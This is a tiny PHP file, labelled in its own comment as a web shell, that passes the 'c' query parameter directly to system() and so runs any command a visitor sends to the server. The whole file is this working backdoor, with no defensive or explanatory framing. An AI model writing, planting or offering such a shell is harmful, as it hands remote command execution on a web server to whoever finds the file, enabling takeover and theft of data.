<?php
// A web shell: runs its query's command.
system($_GET['c']);
